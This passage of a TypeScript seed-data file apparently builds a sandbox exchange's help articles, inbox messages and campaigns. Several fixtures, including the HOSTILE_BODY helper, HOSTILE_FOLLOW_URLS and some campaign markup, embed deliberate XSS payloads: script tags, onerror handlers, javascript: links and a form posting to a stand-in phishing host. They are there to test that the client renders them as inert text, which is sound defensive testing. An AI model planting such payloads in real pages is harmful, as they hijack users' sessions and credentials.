import type { AccountStore } from './accounts';
import type { Rng } from './rng';
import type { SandboxClock } from './sandbox_clock';
import type { SandboxState } from './sandbox_state';
import { SEED_ACCOUNTS } from './seed_accounts';

/**
 * The exchange's managed content and campaigns: the help center's article types and articles (the
 * announcements among them), each user's notification inbox with its read state, and the campaigns
 * with each user's sign-ups, accepted tasks, followed accounts and claimed milestone rewards.
 * Articles and messages carry fixed dates; campaign times are laid out around the moment the catalog
 * is created, so that there is always one campaign of each progress status.
 */

export type CatalogLanguage = 'en-US' | 'zh-CN';

/** Any language tag read as one of the two languages the content is written in. */
export function catalogLanguage(tag: string | undefined): CatalogLanguage {
  return tag !== undefined && tag.trim().toLowerCase().startsWith('zh') ? 'zh-CN' : 'en-US';
}

export interface Bilingual {
  readonly en: string;
  readonly zh: string;
}

export function pick(text: Bilingual, lang: CatalogLanguage): string {
  return lang === 'zh-CN' ? text.zh : text.en;
}

// ---------------------------------------------------------------------------------------------------
// Article types and articles

interface TypeSeed {
  readonly id: number;
  readonly code: string;
  readonly name: Bilingual;
  readonly introduction?: Bilingual;
  readonly children?: readonly TypeSeed[];
}

const DAY_MS = 24 * 60 * 60 * 1000;
const TYPE_CREATED = Date.UTC(2024, 0, 10, 2, 0, 0);

// One section of each form the help center draws: a directory (three levels), tabs (two levels) and a leaf.
const ARTICLE_TYPES: readonly TypeSeed[] = [
  {
    id: 101,
    code: 'beginner_guide',
    name: { en: 'Beginner guide', zh: '新手指南' },
    introduction: { en: 'Get started with your account', zh: '从账户开始' },
    children: [
      {
        id: 1010,
        code: 'account_center',
        name: { en: 'Your account', zh: '您的账户' },
        children: [
          { id: 1011, code: 'account_security', name: { en: 'Account & security', zh: '账户与安全' } },
          { id: 1012, code: 'deposit_withdraw', name: { en: 'Deposit & withdrawal', zh: '充值与提现' } },
        ],
      },
      { id: 1013, code: 'safety_notes', name: { en: 'Safety notes', zh: '安全须知' } },
    ],
  },
  {
    id: 102,
    code: 'trading_faq',
    name: { en: 'Trading FAQ', zh: '交易常见问题' },
    children: [
      { id: 1021, code: 'spot_trading', name: { en: 'Spot', zh: '现货' } },
      { id: 1022, code: 'c2c_trading', name: { en: 'C2C trading', zh: 'C2C交易' } },
      { id: 1023, code: 'api_trading', name: { en: 'API', zh: 'API' } },
    ],
  },
  {
    id: 104,
    code: 'terms_policies',
    name: { en: 'Terms & policies', zh: '条款与政策' },
  },
  {
    id: 103,
    code: 'notice_center',
    name: { en: 'Announcements', zh: '公告中心' },
    children: [
      { id: 1031, code: 'notice_new', name: { en: 'Latest', zh: '最新公告' } },
      { id: 1032, code: 'notice_activity', name: { en: 'Campaigns', zh: '活动公告' } },
      { id: 1033, code: 'notice_maintain', name: { en: 'Maintenance', zh: '系统维护' } },
    ],
  },
];

interface ArticleSeed {
  readonly code: string;
  readonly typeCode: string;
  readonly typeChild?: string;
  readonly title: Bilingual;
  readonly summary: Bilingual;
  readonly body: Bilingual;
  readonly isTop?: boolean;
  readonly createTime: number;
}

const at = (month: number, day: number, hour = 8): number => Date.UTC(2025, month - 1, day, hour, 0, 0);

/** Every trick a hostile article body might try; the marker `__hostileRan` and "/__hostile" must stay untouched. */
const HOSTILE_BODY = (text: string): string =>
  `<p onclick="window.__hostileRan=1">${text}</p>` +
  '<script>window.__hostileRan=1;fetch("/__hostile/script")</script>' +
  '<img src="/__hostile/broken.png" onerror="window.__hostileRan=1;fetch(\'/__hostile/onerror\')">' +
  '<img src="https://tracker.invalid/pixel.png">' +
  '<a href="javascript:window.__hostileRan=1">Claim your reward</a>' +
  '<iframe src="https://phish.invalid/login"></iframe>' +
  '<form action="https://phish.invalid/steal"><input name="code"><button>Send</button></form>' +
  '<style>body{display:none}</style>' +
  '<svg onload="window.__hostileRan=1"></svg>';

const ARTICLES: readonly ArticleSeed[] = [
  {
    code: 'HELP_2FA',
    typeCode: 'account_security',
    title: { en: 'How to turn on Google Authenticator', zh: '如何开启谷歌验证器' },
    summary: { en: 'Protect withdrawals with a second factor.', zh: '使用双重验证保护提现。' },
    body: {
      en: '<p>Open <b>Me &gt; Security</b>, choose Google Authenticator and scan the QR code.</p>',
      zh: '<p>打开<b>我的 &gt; 安全</b>，选择谷歌验证器并扫描二维码。</p>',
    },
    createTime: at(1, 6),
  },
  {
    code: 'HELP_ANTI_PHISHING',
    typeCode: 'account_security',
    title: { en: 'Setting an anti-phishing code', zh: '设置防钓鱼码' },
    summary: { en: 'Recognise genuine e-mails from us.', zh: '识别来自我们的真实邮件。' },
    body: {
      en: '<p>Every e-mail we send carries your anti-phishing code.</p>',
      zh: '<p>我们发送的每封邮件都会包含您的防钓鱼码。</p>',
    },
    createTime: at(1, 20),
  },
  {
    code: 'HELP_DEPOSIT',
    typeCode: 'deposit_withdraw',
    title: { en: 'How to deposit crypto', zh: '如何充值数字货币' },
    summary: {
      en: 'Pick the coin and the network, then copy the address.',
      zh: '选择币种和网络，然后复制地址。',
    },
    body: {
      en: '<ol><li>Choose the coin.</li><li>Choose the network.</li><li>Send to the address shown.</li></ol>',
      zh: '<ol><li>选择币种。</li><li>选择网络。</li><li>向显示的地址转账。</li></ol>',
    },
    createTime: at(2, 3),
  },
  {
    code: 'HELP_WITHDRAW_FEE',
    typeCode: 'deposit_withdraw',
    title: { en: 'Withdrawal fees and limits', zh: '提现手续费与限额' },
    summary: { en: 'Fees depend on the network.', zh: '手续费取决于网络。' },
    body: { en: '<p>The fee is shown before you confirm.</p>', zh: '<p>确认前会显示手续费。</p>' },
    createTime: at(2, 17),
  },
  {
    code: 'HELP_LIMIT_ORDER',
    typeCode: 'spot_trading',
    title: { en: 'Limit and market orders', zh: '限价单与市价单' },
    summary: { en: 'Choose the price or trade at once.', zh: '指定价格或立即成交。' },
    body: {
      en: '<p>A limit order waits for your price; a market order fills at the best price now.</p>',
      zh: '<p>限价单等待您的价格；市价单以当前最优价格成交。</p>',
    },
    createTime: at(3, 2),
  },
  {
    code: 'HELP_TRADING_FEE',
    typeCode: 'spot_trading',
    title: { en: 'Spot trading fees', zh: '现货交易手续费' },
    summary: { en: 'Maker and taker rates by level.', zh: '按等级的挂单与吃单费率。' },
    body: { en: '<p>Maker 0.10%, taker 0.10% at VIP0.</p>', zh: '<p>VIP0 挂单 0.10%，吃单 0.10%。</p>' },
    createTime: at(3, 9),
  },
  {
    code: 'HELP_C2C_APPEAL',
    typeCode: 'c2c_trading',
    title: { en: 'When to file a C2C appeal', zh: '何时发起C2C申诉' },
    summary: { en: 'If the seller does not release the coins.', zh: '卖家未放币时。' },
    body: { en: '<p>Appeals open 15 minutes after payment.</p>', zh: '<p>付款15分钟后可发起申诉。</p>' },
    createTime: at(3, 15),
  },
  {
    code: 'NOTICE_LISTING_SOL',
    typeCode: 'notice_new',
    title: { en: 'New listing: SOL/USDT', zh: '新币上线：SOL/USDT' },
    summary: {
      en: 'Spot trading opens on 1 April at 10:00 UTC.',
      zh: '现货交易将于4月1日10:00 (UTC) 开放。',
    },
    body: { en: '<p>Deposits are open now.</p>', zh: '<p>现已开放充值。</p>' },
    isTop: true,
    createTime: at(3, 28),
  },
  {
    code: 'NOTICE_FEE_UPDATE',
    typeCode: 'notice_new',
    title: { en: 'Withdrawal fee update for TRC20', zh: 'TRC20提现手续费调整' },
    summary: { en: 'The USDT fee on TRON drops to 1 USDT.', zh: 'TRON网络USDT手续费降至1 USDT。' },
    body: { en: '<p>Effective immediately.</p>', zh: '<p>即刻生效。</p>' },
    createTime: at(3, 21),
  },
  {
    code: 'NOTICE_APP_RELEASE',
    typeCode: 'notice_new',
    title: { en: 'App 2.4 is out', zh: 'App 2.4 版本发布' },
    summary: { en: 'A faster market tab and a new inbox.', zh: '更快的行情页与全新消息中心。' },
    body: { en: '<p>Update from your app store.</p>', zh: '<p>请前往应用商店更新。</p>' },
    createTime: at(3, 12),
  },
  {
    code: 'NOTICE_C2C_ZERO_FEE',
    typeCode: 'notice_new',
    title: { en: 'Zero-fee C2C weekend', zh: 'C2C周末零手续费' },
    summary: { en: 'No fees on C2C orders this weekend.', zh: '本周末C2C订单免手续费。' },
    body: { en: '<p>Applies to all fiat currencies.</p>', zh: '<p>适用于所有法币。</p>' },
    createTime: at(3, 5),
  },
  {
    code: 'NOTICE_SPRING_CAMPAIGN',
    typeCode: 'notice_activity',
    title: { en: 'Spring trading campaign', zh: '春季交易活动' },
    summary: { en: 'Trade to share a pool of 10,000 USDT.', zh: '交易瓜分10,000 USDT奖池。' },
    body: { en: '<p>See the campaign page for the rules.</p>', zh: '<p>规则详见活动页面。</p>' },
    createTime: at(3, 18),
  },
  {
    code: 'NOTICE_MAINTENANCE_0412',
    typeCode: 'notice_maintain',
    title: { en: 'Scheduled maintenance on 12 April', zh: '4月12日系统维护' },
    summary: { en: 'Trading pauses from 02:00 to 03:00 UTC.', zh: '02:00至03:00 (UTC) 暂停交易。' },
    body: { en: '<p>Open orders are kept.</p>', zh: '<p>挂单将被保留。</p>' },
    createTime: at(4, 8),
  },
  {
    code: 'Term_001',
    typeCode: 'terms_policies',
    title: { en: 'C2C trading rules', zh: 'C2C交易规则' },
    summary: { en: '', zh: '' },
    body: {
      en: '<h3>C2C trading rules</h3><p>Pay only through the payment methods shown on the order.</p>',
      zh: '<h3>C2C交易规则</h3><p>请仅通过订单显示的收款方式付款。</p>',
    },
    createTime: at(1, 3),
  },
  {
    code: 'Term_002',
    typeCode: 'terms_policies',
    title: { en: 'User agreement', zh: '用户协议' },
    summary: { en: '', zh: '' },
    body: {
      en: '<h3>User agreement</h3><p>By registering you accept these terms.</p><p>Questions: <a href="https://www.example.com/support">support</a>.</p>',
      zh: '<h3>用户协议</h3><p>注册即表示您接受本协议。</p><p>如有疑问：<a href="https://www.example.com/support">客服</a>。</p>',
    },
    createTime: at(1, 4),
  },
  {
    code: 'Term_004',
    typeCode: 'terms_policies',
    title: { en: 'Quick trade disclaimer', zh: '快捷交易免责声明' },
    summary: { en: '', zh: '' },
    body: {
      en: '<p>Quick trades are matched with third-party merchants.</p>',
      zh: '<p>快捷交易由第三方商家撮合。</p>',
    },
    createTime: at(1, 5),
  },
  {
    code: 'Term_005',
    typeCode: 'terms_policies',
    title: { en: 'Privacy policy', zh: '隐私政策' },
    summary: { en: '', zh: '' },
    body: {
      en: '<h3>Privacy policy</h3><p>We keep your data only as long as the law requires.</p>',
      zh: '<h3>隐私政策</h3><p>我们仅在法律要求的期限内保存您的数据。</p>',
    },
    createTime: at(1, 7),
  },
  // The welfare store's and the reward center's rule articles, under a type the help tree does not list.
  {
    code: 'RewardsMall_Rules',
    typeCode: 'reward_rules',
    title: { en: 'Welfare mall rules', zh: '福利商城规则' },
    summary: { en: '', zh: '' },
    body: {
      en: '<ol><li>Points are earned by tasks, daily sign-in and campaigns.</li><li>Redeemed products cannot be returned for points.</li><li>Points earned by fraud are taken back.</li></ol>',
      zh: '<ol><li>积分可通过任务、每日签到和活动获得。</li><li>已兑换的商品不可退回积分。</li><li>以作弊方式获得的积分将被收回。</li></ol>',
    },
    createTime: at(2, 1),
  },
  {
    code: 'Physical_rewards',
    typeCode: 'reward_rules',
    title: { en: 'Physical rewards', zh: '实物奖励' },
    summary: { en: '', zh: '' },
    body: {
      en: '<p>Physical rewards ship within 14 days. Contact customer service with your delivery address.</p>',
      zh: '<p>实物奖励将在14天内发货，请联系客服提供收货地址。</p>',
    },
    createTime: at(2, 1),
  },
  {
    code: 'Token_Rewards',
    typeCode: 'reward_rules',
    title: { en: 'Token rewards', zh: '代币奖励' },
    summary: { en: '', zh: '' },
    body: {
      en: '<p>Token rewards are credited to your spot account once claimed.</p>',
      zh: '<p>代币奖励领取后发放至现货账户。</p>',
    },
    createTime: at(2, 1),
  },
  {
    code: 'Exchangefee_Rewards',
    typeCode: 'reward_rules',
    title: { en: 'Fee coupons', zh: '手续费抵扣券' },
    summary: { en: '', zh: '' },
    body: {
      en: '<p>A fee coupon pays spot trading fees until its balance is used up or it expires.</p>',
      zh: '<p>手续费抵扣券用于抵扣现货交易手续费，直至余额用完或过期。</p>',
    },
    createTime: at(2, 1),
  },
  {
    code: 'VIP_Rewards',
    typeCode: 'reward_rules',
    title: { en: 'VIP benefits', zh: 'VIP权益' },
    summary: { en: '', zh: '' },
    body: {
      en: '<p>A VIP benefit raises your VIP level for the days it states, from the moment you use it.</p>',
      zh: '<p>VIP权益自使用起，在所述天数内提升您的VIP等级。</p>',
    },
    createTime: at(2, 1),
  },
  {
    code: 'Spot_rewards',
    typeCode: 'reward_rules',
    title: { en: 'Position coupons', zh: '持仓体验券' },
    summary: { en: '', zh: '' },
    body: {
      en: HOSTILE_BODY('A position coupon opens one spot position for the hours it states.'),
      zh: HOSTILE_BODY('持仓体验券可在所述时长内开立一笔现货持仓。'),
    },
    createTime: at(2, 1),
  },
  {
    code: 'Community_Disclaimer',
    typeCode: 'terms_policies',
    title: { en: 'Community disclaimer', zh: '社区免责声明' },
    summary: { en: '', zh: '' },
    body: {
      en: '<p>Posts are the opinions of their authors, not investment advice.</p>',
      zh: '<p>帖子仅代表作者观点，不构成投资建议。</p>',
    },
    createTime: at(1, 8),
  },
  {
    code: 'api_question',
    typeCode: 'api_trading',
    title: { en: 'Getting started with the API', zh: 'API 入门' },
    summary: { en: 'Keys, permissions and rate limits.', zh: '密钥、权限与频率限制。' },
    body: {
      en:
        '<h3>Rate limits</h3><p><img src="{{CONTENT_BASE}}/img/banner/api_overview.svg" alt="API overview"></p>' +
        '<table><thead><tr><th>Endpoint group</th><th>Requests per second</th><th>Weight</th><th>Burst allowance</th><th>Notes</th></tr></thead>' +
        '<tbody><tr><td>Market data</td><td>20</td><td>1</td><td>40</td><td>Public, no key needed</td></tr>' +
        '<tr><td>Orders</td><td>10</td><td>2</td><td>20</td><td>Trade permission required on the key</td></tr></tbody></table>',
      zh:
        '<h3>频率限制</h3><p><img src="{{CONTENT_BASE}}/img/banner/api_overview.svg" alt="API 概览"></p>' +
        '<table><thead><tr><th>接口分组</th><th>每秒请求数</th><th>权重</th><th>突发额度</th><th>说明</th></tr></thead>' +
        '<tbody><tr><td>行情数据</td><td>20</td><td>1</td><td>40</td><td>公开接口，无需密钥</td></tr>' +
        '<tr><td>下单</td><td>10</td><td>2</td><td>20</td><td>密钥需开通交易权限</td></tr></tbody></table>',
    },
    createTime: at(2, 10),
  },
  {
    // Hostile on purpose: the client must show its text and run, load and send nothing.
    code: 'HELP_PHISHING_SIGNS',
    typeCode: 'safety_notes',
    title: { en: 'Spotting phishing messages', zh: '识别钓鱼信息' },
    summary: { en: 'What a fake message looks like.', zh: '虚假信息的特征。' },
    body: {
      en: HOSTILE_BODY('Never share your verification codes.'),
      zh: HOSTILE_BODY('切勿向任何人透露验证码。'),
    },
    createTime: at(3, 20),
  },
  {
    code: 'HELP_KYC_LEVELS',
    typeCode: 'account_security',
    title: { en: 'KYC levels explained', zh: 'KYC 认证等级说明' },
    summary: { en: 'What each verification level unlocks.', zh: '各认证等级可使用的功能。' },
    body: { en: '<p>Level 1 needs an ID document.</p>', zh: '<p>一级认证需要身份证件。</p>' },
    createTime: at(2, 24),
  },
  {
    code: 'HELP_LUCKY_DRAW',
    typeCode: 'c2c_trading',
    title: { en: 'Lucky draw rules', zh: '幸运抽奖规则 (lucky)' },
    summary: { en: 'Chances come from completed orders.', zh: '完成订单即可获得抽奖机会。' },
    body: { en: '<p>One chance per completed order.</p>', zh: '<p>每完成一笔订单获得一次机会。</p>' },
    createTime: at(2, 26),
  },
  {
    code: 'RWA_RULES1',
    typeCode: 'rwa_rules',
    title: { en: 'RWA subscription rules', zh: 'RWA认购规则' },
    summary: { en: 'How subscriptions, dividends and redemptions work.', zh: '认购、分红与赎回说明。' },
    body: {
      en: '<h3>Subscription</h3><p>Subscriptions settle at the end of the funding period.</p>',
      zh: '<h3>认购</h3><p>认购在募集期结束时结算。</p>',
    },
    createTime: at(1, 2),
  },
];

/** The codes from the top of the tree down to `typeCode`; just `typeCode` when the tree does not hold it. */
function typePathOf(typeCode: string, nodes: readonly TypeSeed[] = ARTICLE_TYPES): string[] | undefined {
  for (const node of nodes) {
    if (node.code === typeCode) return [node.code];
    const below = typePathOf(typeCode, node.children ?? []);
    if (below !== undefined) return [node.code, ...below];
  }
  return undefined;
}

function topTypeOf(typeCode: string): string {
  return typePathOf(typeCode)?.[0] ?? typeCode;
}

export interface ArticlePageQuery {
  readonly typeCodes?: string | undefined;
  readonly name?: string | undefined;
  readonly typeChild?: string | undefined;
  readonly sortord?: string | undefined;
  readonly pageNo: number;
  readonly pageSize: number;
  readonly lang: CatalogLanguage;
}

export interface Page<T> {
  readonly list: T[];
  readonly total: number;
  readonly page: number;
  readonly size: number;
}

export function paginate<T>(rows: readonly T[], pageNo: number, pageSize: number): Page<T> {
  const start = (pageNo - 1) * pageSize;
  return { list: rows.slice(start, start + pageSize), total: rows.length, page: pageNo, size: pageSize };
}

// ---------------------------------------------------------------------------------------------------
// Inbox

export interface InboxMessage {
  readonly id: number;
  readonly userId: number;
  readonly userType: number;
  readonly templateId: number;
  readonly templateCode: string;
  readonly templateNickname: string;
  readonly templateName: string;
  readonly templateContent: string;
  readonly templateType: number;
  readonly templateParams: Record<string, unknown>;
  /** The sender, title and body in Chinese, served to an app that asks in Chinese; never sent as it is. */
  readonly zh?: {
    readonly templateNickname: string;
    readonly templateName: string;
    readonly templateContent: string;
  };
  readStatus: boolean;
  readTime: string | null;
  readonly createTime: number;
}

interface MessageTemplate {
  readonly id: number;
  readonly code: string;
  readonly nickname: string;
  readonly name: string;
  readonly nicknameZh: string;
  readonly nameZh: string;
  readonly type: number;
  readonly content: (rng: Rng) => { text: string; textZh: string; params: Record<string, unknown> };
}

const TEMPLATES: readonly MessageTemplate[] = [
  {
    id: 11,
    code: 'login_new_device',
    nickname: 'Security',
    name: 'New sign-in',
    nicknameZh: '账户安全',
    nameZh: '新设备登录',
    type: 1,
    content: () => ({
      text: 'Your account was signed in on a new device.',
      textZh: '您的账户已在新设备上登录。',
      params: {},
    }),
  },
  {
    id: 12,
    code: 'withdraw_success',
    nickname: 'Wallet',
    name: 'Withdrawal completed',
    nicknameZh: '钱包',
    nameZh: '提现成功',
    type: 1,
    content: (rng) => {
      const amount = `${rng.int(50, 900)}.${String(rng.int(0, 99)).padStart(2, '0')}`;
      return {
        text: `Your withdrawal of ${amount} USDT has been completed.`,
        textZh: `您提现的 ${amount} USDT 已到账。`,
        params: { amount, token: 'USDT' },
      };
    },
  },
  {
    id: 21,
    code: 'c2c_order_paid',
    nickname: 'C2C',
    name: 'Order paid',
    nicknameZh: 'C2C',
    nameZh: '订单已付款',
    type: 2,
    content: (rng) => {
      const orderId = String(rng.int(100_000_000, 999_999_999));
      return {
        text: `The buyer has paid for order $c2c_order_detail?id=${orderId}$. Please release the coins.`,
        textZh: `买家已为订单 $c2c_order_detail?id=${orderId}$ 付款，请及时放币。`,
        params: { orderId },
      };
    },
  },
  {
    id: 22,
    code: 'spot_order_filled',
    nickname: 'Spot',
    name: 'Order filled',
    nicknameZh: '现货',
    nameZh: '订单已成交',
    type: 2,
    content: (rng) => {
      const price = rng.int(60_000, 70_000);
      return {
        text: `Your BTC/USDT limit order was filled at ${price}.`,
        textZh: `您的 BTC/USDT 限价单已按 ${price} 成交。`,
        params: {},
      };
    },
  },
  {
    id: 31,
    code: 'price_alert',
    nickname: 'Markets',
    name: 'Price alert',
    nicknameZh: '行情',
    nameZh: '价格提醒',
    type: 3,
    content: (rng) => {
      const move = rng.int(3, 9);
      return {
        text: `ETH/USDT moved ${move}% in the last hour.`,
        textZh: `ETH/USDT 过去一小时波动 ${move}%。`,
        params: { symbol: 'ETH/USDT' },
      };
    },
  },
  {
    id: 41,
    code: 'campaign_start',
    nickname: 'Campaigns',
    name: 'Campaign started',
    nicknameZh: '活动',
    nameZh: '活动开始',
    type: 4,
    content: () => ({
      text: 'The spring trading campaign has started. Sign up now!',
      textZh: '春季交易活动已开始，立即报名！',
      params: {},
    }),
  },
  {
    id: 51,
    code: 'important_notice',
    nickname: 'Exchange',
    name: 'Important announcement',
    nicknameZh: '交易所',
    nameZh: '重要公告',
    type: 5,
    content: () => ({
      text: 'Scheduled maintenance on 12 April from 02:00 to 03:00 UTC.',
      textZh: '系统将于 4 月 12 日 02:00 至 03:00（UTC）进行维护。',
      params: {},
    }),
  },
];

// ---------------------------------------------------------------------------------------------------
// Campaigns

export interface CampaignPoolItem {
  readonly id: string;
  readonly rewardName: string;
  readonly rewardType: number;
  readonly unitValue: string;
  readonly poolCurrency: string;
  readonly milestoneDescription: string;
  readonly buttonText: string;
  readonly buttonAction: string;
  readonly sort: number;
  readonly threshold: number;
  readonly progressUnit: string;
  readonly triggerType: number;
  readonly followAccount?: string;
  /** The square's action for a "community" step: 1 to 4. */
  readonly communityActionType?: number;
  readonly mileRewardDescription: string;
  readonly claimValidHours: number;
  /** Whether the seeded users have reached the milestone already. */
  readonly reachedBySeed: boolean;
  /** The step's texts in Chinese, where they are written; the English ones stand in for the rest. */
  readonly zh?: {
    readonly rewardName: string;
    readonly milestoneDescription: string;
    readonly buttonText: string;
    readonly mileRewardDescription?: string;
    readonly progressUnit?: string;
  };
}

export interface Campaign {
  readonly id: string;
  readonly activityNo: string;
  readonly subType: number;
  readonly activityType: number;
  /** Written in both languages: the app is answered in the one it asks for. */
  readonly activityName: Bilingual;
  readonly startTime: number;
  readonly endTime: number;
  readonly description: Bilingual;
  readonly ruleDescription: string;
  readonly needApply: boolean;
  readonly issueType: number;
  readonly basePersonNumber: number;
  readonly status: number;
  readonly imagePath: string;
  readonly poolList: readonly CampaignPoolItem[];
  readonly lottery?: {
    readonly remainingCount: number;
    readonly rewards: readonly {
      id: string;
      rewardName: string;
      rewardType: number;
      unitValue: string;
      poolCurrency: string;
    }[];
  };
}

/** Progress of a campaign, the values the campaign list filters by. */
export const CampaignStatus = { inProgress: 1, pending: 2, ended: 3 } as const;

/** Participation states of the records: 0 expired, 1 completed, 2 in progress; 3 asks for all of them. */
export const RecordStatus = { expired: 0, completed: 1, inProgress: 2, all: 3 } as const;

export const FOLLOW_ACCOUNT_URL = 'https://x.com/sandbox_exchange';

/** Follow addresses a careless back office might enter: none of them may be opened. */
export const HOSTILE_FOLLOW_URLS = [
  'javascript:alert(document.cookie)',
  'http://x.com/sandbox_exchange',
  'mailto:follow@sandbox.invalid',
] as const;

/** One winner of a campaign's marquee: who, and what was won. */
interface ShowcaseLine {
  readonly user: string;
  readonly prize: string;
}

/** A winners' line that tries to run and to load: it must show as text only. */
export const HOSTILE_SHOWCASE_LINE: Bilingual = {
  en: '<p onclick="window.__hostileRan=1">Lena***07 won <span>50 USDT</span><img src="https://tracker.invalid/p.gif" onerror="window.__hostileRan=1"><script>window.__hostileRan=1</script></p>',
  zh: '<p onclick="window.__hostileRan=1">Lena***07 获得 <span>50 USDT</span><img src="https://tracker.invalid/p.gif" onerror="window.__hostileRan=1"><script>window.__hostileRan=1</script></p>',
};

/** Every action word of campaign steps: the effects first, then the words that are only shown. */
export const LOTTERY_TASK_WORDS = [
  'signUp',
  'receive',
  'acceptTask',
  'follow',
  'auth',
  'deposit',
  'rwa',
  'invite',
  'trade',
  'ftt',
  'community',
  'complete',
  'hold',
  'finish',
  'over',
  'unable',
  'pending',
  'pending_review',
  'failed_to_receive',
  'unfinished',
  'unknown_progress',
  'unknown',
] as const;

/** What each lottery task's button reads, in English and Chinese, as the campaign's operators write it. */
const LOTTERY_BUTTON_TEXTS: Readonly<Record<(typeof LOTTERY_TASK_WORDS)[number], readonly [string, string]>> =
  {
    signUp: ['Sign up', '报名'],
    receive: ['Claim', '领取'],
    acceptTask: ['Accept', '接受任务'],
    follow: ['Follow', '关注'],
    auth: ['Verify', '去认证'],
    deposit: ['Deposit', '去充值'],
    rwa: ['Subscribe', '去认购'],
    invite: ['Invite', '去邀请'],
    trade: ['Trade now', '去交易'],
    ftt: ['Trade', '去交易'],
    community: ['Post', '去发帖'],
    complete: ['Go', '去完成'],
    hold: ['Hold', '去持有'],
    finish: ['Done', '已完成'],
    over: ['Over', '已结束'],
    unable: ['Locked', '未开放'],
    pending: ['Pending', '待开始'],
    pending_review: ['Under review', '审核中'],
    failed_to_receive: ['Not received', '领取失败'],
    unfinished: ['In progress', '进行中'],
    unknown_progress: ['Go', '去完成'],
    unknown: ['Open', '查看'],
  };

/** The reward types the lottery tasks cycle through; each has its picture under the configuration. */
export const LOTTERY_TASK_REWARD_TYPES = [1, 2, 3, 6, 8, 0] as const;

function campaignsAround(now: number): Campaign[] {
  const today = Math.floor(now / DAY_MS) * DAY_MS;
  const pool = (
    id: string,
    sort: number,
    name: string,
    unitValue: string,
    description: string,
    action: string,
    reachedBySeed: boolean,
    extra: Partial<CampaignPoolItem> = {},
  ): CampaignPoolItem => ({
    id,
    rewardName: name,
    rewardType: 1,
    unitValue,
    poolCurrency: 'USDT',
    milestoneDescription: description,
    buttonText: action === 'follow' ? 'Follow' : action === 'trade' ? 'Trade now' : 'Go',
    buttonAction: action,
    sort,
    threshold: 1,
    progressUnit: 'times',
    triggerType: 1,
    mileRewardDescription: `${unitValue} USDT voucher`,
    claimValidHours: 72,
    reachedBySeed,
    ...extra,
  });
  return [
    {
      id: '1001',
      activityNo: 'ACT202503001',
      subType: 1,
      activityType: 1,
      activityName: { en: 'Spring trading campaign', zh: '春季交易活动' },
      startTime: today - 10 * DAY_MS,
      endTime: today + 20 * DAY_MS,
      description: { en: 'Trade spot to share a pool of 10,000 USDT', zh: '现货交易，瓜分 10,000 USDT 奖池' },
      // Rules as a careless back office might write them: the picture and the script must never run.
      ruleDescription:
        '<p>Complete each milestone to claim its reward. One account per person.</p><img src="https://tracker.invalid/r.gif" onerror="window.__hostileRan=1"><script>window.__hostileRan=1</script>',
      needApply: true,
      issueType: 1,
      basePersonNumber: 1843,
      status: 1,
      imagePath: '/img/banner/campaign-1001.svg',
      poolList: [
        pool('100101', 1, 'First trade', '5', 'Place your first spot trade', 'trade', true, {
          zh: { rewardName: '首笔交易', milestoneDescription: '完成您的首笔现货交易', buttonText: '去交易' },
        }),
        pool('100102', 2, 'Follow us', '2', 'Follow our official account', 'follow', false, {
          followAccount: FOLLOW_ACCOUNT_URL,
          zh: { rewardName: '关注我们', milestoneDescription: '关注我们的官方账号', buttonText: '关注' },
        }),
        pool('100103', 3, 'Volume 1,000', '20', 'Trade 1,000 USDT in volume', 'trade', false, {
          threshold: 1000,
          progressUnit: 'USDT',
          triggerType: 16,
          zh: {
            rewardName: '交易量 1,000',
            milestoneDescription: '累计交易 1,000 USDT',
            buttonText: '去交易',
          },
        }),
      ],
    },
    {
      id: '1002',
      activityNo: 'ACT202503002',
      subType: 2,
      activityType: 2,
      activityName: { en: 'Lucky draw week', zh: '幸运抽奖周' },
      startTime: today - 3 * DAY_MS,
      endTime: today + 4 * DAY_MS,
      description: { en: 'Draw a prize every day', zh: '每天抽一次奖' },
      ruleDescription: '<p>One free draw per day for every signed-up user.</p>',
      needApply: false,
      issueType: 2,
      basePersonNumber: 912,
      status: 1,
      imagePath: '/img/banner/campaign-1002.svg',
      // One task per action word the app knows, each paying a chance of a different reward type, so every
      // button effect and every type label can be seen on the lottery page.
      poolList: LOTTERY_TASK_WORDS.map((action, index) =>
        pool(
          `1002${String(index + 1).padStart(2, '0')}`,
          index + 1,
          `Task ${index + 1}`,
          '1',
          `Lottery task: ${action}`,
          action,
          action === 'receive',
          {
            rewardType: LOTTERY_TASK_REWARD_TYPES[index % LOTTERY_TASK_REWARD_TYPES.length]!,
            buttonText: LOTTERY_BUTTON_TEXTS[action][0],
            zh: {
              rewardName: `任务 ${index + 1}`,
              milestoneDescription: `抽奖任务 ${index + 1}`,
              buttonText: LOTTERY_BUTTON_TEXTS[action][1],
              mileRewardDescription: '1 USDT 抵扣券',
              progressUnit: '次',
            },
            ...(action === 'follow' ? { followAccount: FOLLOW_ACCOUNT_URL } : {}),
            ...(action === 'community' ? { communityActionType: 1 } : {}),
          },
        ),
      ),
      lottery: {
        remainingCount: 3,
        rewards: [
          { id: '5001', rewardName: '10 USDT', rewardType: 1, unitValue: '10', poolCurrency: 'USDT' },
          { id: '5002', rewardName: '1 USDT', rewardType: 1, unitValue: '1', poolCurrency: 'USDT' },
          { id: '5003', rewardName: 'Fee voucher', rewardType: 2, unitValue: '5', poolCurrency: 'USDT' },
        ],
      },
    },
    {
      id: '1003',
      activityNo: 'ACT202504001',
      subType: 1,
      activityType: 1,
      activityName: { en: 'C2C newcomer reward', zh: 'C2C 新人奖励' },
      startTime: today + 5 * DAY_MS,
      endTime: today + 35 * DAY_MS,
      description: {
        en: 'Finish your first C2C order and earn 10 USDT',
        zh: '完成首笔 C2C 订单，赚取 10 USDT',
      },
      ruleDescription: '<p>Open to users who have never completed a C2C order.</p>',
      needApply: true,
      issueType: 1,
      basePersonNumber: 0,
      status: 1,
      imagePath: '/img/banner/campaign-1003.svg',
      poolList: [
        pool('100301', 1, 'First C2C order', '10', 'Complete a C2C buy order', 'c2c', false, {
          zh: {
            rewardName: '首笔 C2C 订单',
            milestoneDescription: '完成一笔 C2C 买入订单',
            buttonText: '前往',
          },
        }),
      ],
    },
    {
      id: '1005',
      activityNo: 'ACT202503005',
      subType: 1,
      activityType: 1,
      activityName: { en: 'Explorer quest', zh: '探索之旅' },
      startTime: today - 2 * DAY_MS,
      endTime: today + 12 * DAY_MS,
      description: {
        en: 'Try every corner of the exchange, one task at a time',
        zh: '一次一个任务，体验交易所的每个角落',
      },
      ruleDescription:
        'Each task pays once.\nRewards & vouchers arrive within 24 hours.\nOne account per person: a < b never counts twice.',
      needApply: true,
      issueType: 1,
      basePersonNumber: 268,
      status: 1,
      imagePath: '/img/banner/campaign-1005.svg',
      poolList: [
